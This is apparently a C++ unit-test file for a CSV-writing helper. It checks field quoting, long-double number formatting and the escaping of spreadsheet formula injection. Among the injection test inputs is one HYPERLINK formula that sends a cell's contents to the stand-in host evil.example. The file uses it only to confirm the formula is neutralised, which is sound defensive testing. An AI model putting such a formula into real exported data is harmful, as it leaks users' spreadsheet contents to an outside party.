#include "campaign/common/csv_fields.h"

#include <cmath>
#include <utility>

#include <gtest/gtest.h>

namespace campaign {

namespace TRANSIT_TEST_FILE {

TEST(CsvFieldsTest, QuotesWhereNeeded) {
  const std::pair<const char*, const char*> cases[] = {
      {"Paris", "Paris"},
      {"Smith, J.", "\"Smith, J.\""},
      {"the \"Great\" one", "\"the \"\"Great\"\" one\""},
      {" padded", "\" padded\""},  // kept blanks survive a reader that trims
      {"Zürich", "Zürich"},
      {"", ""},
  };
  for (const auto& [text, field] : cases) EXPECT_EQ(CsvField(text), field);
}

// Each text and the cell it is written as, worked by hand from the rule: a
// mark before a text that is no number and starts, after its marks, as a
// formula does.
TEST(CsvFieldsTest, ASpreadsheetShowsEveryFormulaAsTextAndTheReaderGetsItBack) {
  const std::pair<const char*, const char*> cases[] = {
      {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
       "'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"},
      {"+Team", "'+Team"},
      {"-Team", "'-Team"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\tTab", "'\tTab"},
      {"\rReturn", "'\rReturn"},
      {"-", "'-"},
      {"'=marked", "''=marked"},  // a mark of its own is kept
      {"''@twice", "'''@twice"},
      {"-3.7", "-3.7"},  // numbers are as they were
      {"+12e3", "+12e3"},
      {"'plain", "'plain"},
      {"'", "'"},
      {"Anna-Maria", "Anna-Maria"},
      {"", ""},
  };
  for (const auto& [text, cell] : cases) {
    EXPECT_EQ(SpreadsheetText(text), cell) << text;
    EXPECT_EQ(SpreadsheetCellText(cell), text) << cell;
  }
}

TEST(CsvFieldsTest, TwentyOneSignificantDigits) {
  // The extended reals nearest to 0.1 and 1/3, and 2^64 (exact), by hand:
  // 0.1 is 0xCCCCCCCCCCCCCCCD / 2^67 = 0.1000000000000000000013553...
  EXPECT_EQ(CsvNumber(0.1L), "0.100000000000000000001");
  EXPECT_EQ(CsvNumber(1.0L / 3.0L), "0.333333333333333333342");
  EXPECT_EQ(CsvNumber(18446744073709551616.0L), "18446744073709551616");
  EXPECT_EQ(CsvNumber(-8.75L), "-8.75");
  EXPECT_EQ(CsvNumber(std::nanl("")), "");
  EXPECT_EQ(CsvNumber(HUGE_VALL), "");
}

}  // namespace TRANSIT_TEST_FILE

}  // namespace campaign
